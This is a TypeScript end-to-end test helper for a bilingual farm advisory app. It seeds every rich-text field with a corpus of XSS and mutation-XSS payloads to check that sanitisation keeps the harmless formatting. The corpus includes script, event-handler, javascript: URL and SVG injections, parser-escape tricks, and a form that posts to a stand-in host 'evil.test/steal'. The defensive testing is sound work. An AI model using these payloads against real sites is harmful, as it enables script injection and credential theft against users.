// A corpus of hostile markup, and a command that stores it through the console's write path (as the demo
// content is stored) into every rich-text field the app shows, on a data folder of its own before the
// server starts there:
//
//   DATA_DIR=/tmp/x node --import tsx e2e/support/hostile-markup.ts     (prints what it stored, as JSON)
//
// Every entry is framed by harmless formatting (`keep-<n>` in bold before it, `after-<n>` in italics after
// it) that must survive; whatever of an entry could run calls `pwn('<name>')` or opens a dialog. Each entry
// closes what it opens, so that the text after it lies outside it however a parser reads the entry.
import { pathToFileURL } from 'node:url';
import { loadCommandConfig } from '../../server/src/config.ts';
import type { Bilingual } from '../../server/src/checks/texts.ts';
import { createDb } from '../../server/src/db/index.ts';
import { migrateToLatest } from '../../server/src/db/migrate.ts';
import { seedDemoContent } from '../../server/src/demo/seed.ts';
import {
  addCrop,
  addProblem,
  addRodentAdvice,
  addStartupNotice,
  addVarietyGroup,
  publishAdvisory,
  setAppVersion,
  setPractices,
  setWeatherOutlook,
} from '../../server/test/content-writes.ts';

export interface Payload {
  name: string;
  markup: string;
}

/** Formatting that must come through whole: the first entry of every field. */
export const FORMATTING: Payload = {
  name: 'formatting',
  markup:
    '<h3>Control</h3><p>Spray <b>Propiconazole</b> <i>25 EC</i> <u>200 ml</u> per acre.<br>Repeat after 15 days.</p>' +
    '<ul><li>Inspect weekly</li></ul><ol><li>First spray</li></ol>' +
    '<table><tr><th>Dose</th><td>200 ml</td></tr></table>' +
    '<p><a href="https://guide.example.test/wheat">Wheat guide</a> <a href="tel:+911612401960">0161-2401960</a></p>',
};

export const HOSTILE: Payload[] = [
  { name: 'script', markup: "<script>pwn('script')</script>" },
  { name: 'foreign script', markup: '<script src="https://evil.test/x.js"></script>' },
  { name: 'picture error', markup: `<img src="x.png" onerror="pwn('img-onerror')">` },
  { name: 'handlers', markup: `<p onclick="pwn('onclick')" onmouseover="pwn('mouseover')" onfocus="pwn('focus')" tabindex="1">Spray</p>` },
  { name: 'self-firing handlers', markup: `<details open ontoggle="pwn('toggle')">x</details><input autofocus onfocus="pwn('autofocus')"><video><source onerror="pwn('video')"></video><body onload="pwn('body')">` },
  { name: 'javascript links', markup: `<a href="javascript:pwn('js-link')">a</a><a href=" JaVaScRiPt:pwn('js-case')">b</a><a href="jav&#x09;ascript:pwn('js-tab')">c</a><a href="vbscript:msgbox(1)">d</a>` },
  { name: 'entity-encoded', markup: `<a href="&#106;&#97;vascript&#58;pwn('js-entity')">e</a><img src=x onerror="&#112;wn('entity-handler')">&lt;script&gt;pwn('escaped')&lt;/script&gt;` },
  { name: 'data addresses', markup: `<a href="data:text/html;base64,PHNjcmlwdD5wd24oJ2RhdGEnKTwvc2NyaXB0Pg==">f</a><img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">` },
  { name: 'svg', markup: `<svg onload="pwn('svg')"><circle r="4"/><script>pwn('svg-script')</script><a xlink:href="javascript:pwn('svg-link')"><text>g</text></a></svg>` },
  { name: 'frames and objects', markup: `<iframe src="https://evil.test/frame"></iframe><iframe srcdoc="<script>parent.pwn('srcdoc')</script>"></iframe><object data="https://evil.test/x.swf"></object><embed src="https://evil.test/x.swf">` },
  { name: 'css', markup: `<p style="background:url(javascript:pwn('css-url'))">h</p><div style="width:expression(pwn('expression'))">i</div><style>@import 'https://evil.test/x.css'; body{background:url(https://evil.test/bg.png)}</style>` },
  { name: 'meta refresh', markup: '<meta http-equiv="refresh" content="0;url=https://evil.test/">' },
  { name: 'form', markup: `<form action="https://evil.test/steal"><input name="otp"><button formaction="javascript:pwn('formaction')">Go</button></form>` },
  { name: 'base', markup: '<base href="https://evil.test/"><img src="images/advisories/x.jpg">' },
  { name: 'foreign pictures', markup: '<img src="https://evil.test/pixel.png"><img src="//evil.test/pixel.png"><img srcset="https://evil.test/a.png 1x" src="images/none.png">' },
  { name: 'link element', markup: '<link rel="stylesheet" href="https://evil.test/x.css"><link rel="prefetch" href="https://evil.test/next">' },
  { name: 'noscript escape', markup: `<noscript><p title="</noscript><img src=x onerror=pwn('mxss-noscript')>"></p></noscript>` },
  { name: 'svg style escape', markup: `<svg></p><style><a id="</style><img src=1 onerror=pwn('mxss-svg')>"></svg>` },
  { name: 'math nesting', markup: `<math><mtext><table><mglyph><style><img src=x onerror=pwn('mxss-math')></style></mglyph></table></mtext></math>` },
  // The outer form cannot be closed by its own end tag here; the div's closes it.
  { name: 'form nesting', markup: `<div><form><math><mtext></form><form><mglyph><style></math><img src onerror=pwn('mxss-form')></style></mglyph></form></mtext></math></div>` },
  { name: 'template', markup: `<template><img src=x onerror="pwn('template')"></template>` },
  { name: 'style escape', markup: `<style><img src=x onerror=pwn('in-style')></style><style></style><img src=x onerror=pwn('after-style')>` },
  { name: 'comment escape', markup: `<!--><img src=x onerror=pwn('comment')>--><p>j</p>` },
];

/** Every entry stored, the formatting first. */
export const CORPUS: Payload[] = [FORMATTING, ...HOSTILE];

/** An entry as stored in one language: framed by harmless formatting that must be kept. */
export function framed(index: number, payload: Payload, lang: 'en' | 'pa'): string {
  const before = lang === 'en' ? 'Before' : 'ਪਹਿਲਾਂ';
  return `<p>${before} <b>keep-${index}</b></p>${payload.markup}<p><i>after-${index}</i></p>`;
}

const bilingualEntry = (index: number, payload: Payload): Bilingual => ({ en: framed(index, payload, 'en'), pa: framed(index, payload, 'pa') });

/** Where each field's entries were stored, for the screens that show them. */
export interface StoredCorpus {
  advisories: number[];
  varieties: number[];
  /** Crops with up to three sowing methods each, in corpus order. */
  sowingCrops: number[];
  /** Weeds with up to five controls each, in corpus order. */
  weeds: number[];
  /** The districts whose outlooks hold up to seven forecasts each, with their English names. */
  districts: Array<{ id: number; name: string }>;
  /** The update prompt's message as each entry was stored (the last one stays stored). */
  versionMessages: Bilingual[];
}

function chunks<T>(list: T[], size: number): T[][] {
  const out: T[][] = [];
  for (let i = 0; i < list.length; i += size) out.push(list.slice(i, i + size));
  return out;
}

const entries = CORPUS.map((payload, index) => ({ index, payload, text: bilingualEntry(index, payload) }));
const HOSTILE_CROP = 90_000;

async function store(): Promise<StoredCorpus> {
  const config = loadCommandConfig(process.env, (message) => console.error(message));
  if (!config) process.exit(2);
  const db = createDb(config.database);
  try {
    await migrateToLatest(db);
    await seedDemoContent(db);
    const today = new Date().toISOString().slice(0, 10);

    const advisories: number[] = [];
    for (const { index, text } of entries) {
      advisories.push(await publishAdvisory(db, { publishedOn: today, title: { en: `Entry ${index}`, pa: `ਇੰਦਰਾਜ ${index}` }, detail: text }));
    }

    const android = await db.selectFrom('app_versions').selectAll().where('platform', '=', 'android').executeTakeFirstOrThrow();
    const versionMessages: Bilingual[] = [];
    for (const { text } of entries) {
      await setAppVersion(db, { platform: 'android', version: android.version, url: android.store_url, message: text });
      const row = await db.selectFrom('app_versions').select(['message_en', 'message_pa']).where('platform', '=', 'android').executeTakeFirstOrThrow();
      versionMessages.push({ en: row.message_en, pa: row.message_pa });
    }

    for (const { text } of entries) await addStartupNotice(db, text);
    for (const { text } of entries) await addRodentAdvice(db, text);

    const subtype = await db.selectFrom('crop_subtypes').select('id').where('category', '=', 1).orderBy('position').executeTakeFirstOrThrow();
    const sowing = chunks(entries, 3);
    const sowingCrops = sowing.map((_, i) => HOSTILE_CROP + i);
    for (const [i, group] of sowing.entries()) {
      const id = sowingCrops[i];
      await addCrop(db, Number(subtype.id), { id, slug: `hostile-markup-${i}`, name: { en: `Markup ${i}`, pa: `ਮਾਰਕਅੱਪ ${i}` }, sowingTime: { en: '', pa: '' } });
      await setPractices(db, id, { sowing: group.map((e) => e.text) });
    }

    const dash = { en: '-', pa: '-' };
    const groupId = await addVarietyGroup(db, HOSTILE_CROP, {
      name: { en: 'Markup varieties', pa: 'ਮਾਰਕਅੱਪ ਕਿਸਮਾਂ' },
      varieties: entries.map(({ index, text }) => ({
        name: { en: `Variety ${index}`, pa: `ਕਿਸਮ ${index}` },
        yield: dash,
        duration: dash,
        area: dash,
        sowingTime: dash,
        seedRate: dash,
        features: text,
      })),
    });
    const varieties = (await db.selectFrom('varieties').select('id').where('group_id', '=', groupId).orderBy('position').execute()).map((r) => Number(r.id));

    const picture = (await db.selectFrom('problems').select('picture').where('kind', '=', 'weed').executeTakeFirstOrThrow()).picture;
    const weeds: number[] = [];
    for (const [i, group] of chunks(entries, 5).entries()) {
      const id = HOSTILE_CROP + i;
      await addProblem(db, {
        id,
        kind: 'weed',
        slug: `hostile-markup-weed-${i}`,
        name: { en: `Markup weed ${i}`, pa: `ਮਾਰਕਅੱਪ ਨਦੀਨ ${i}` },
        picture,
        crops: [HOSTILE_CROP],
        controls: group.map((e) => e.text),
      });
      weeds.push(id);
    }

    const punjab = await db.selectFrom('districts').select(['id', 'name_en']).orderBy('id').execute();
    const districts: Array<{ id: number; name: string }> = [];
    for (const [i, group] of chunks(entries, 7).entries()) {
      const district = punjab[i];
      await setWeatherOutlook(
        db,
        Number(district.id),
        group.map((e) => ({ min: 10, max: 20, wind: 5, rain: 0, forecast: e.text })),
      );
      districts.push({ id: Number(district.id), name: district.name_en });
    }

    return { advisories, varieties, sowingCrops, weeds, districts, versionMessages };
  } finally {
    await db.destroy();
  }
}

if (import.meta.url === pathToFileURL(process.argv[1] ?? '').href) {
  store().then(
    (stored) => console.log(JSON.stringify(stored)),
    (err: unknown) => {
      console.error(err);
      process.exit(1);
    },
  );
}
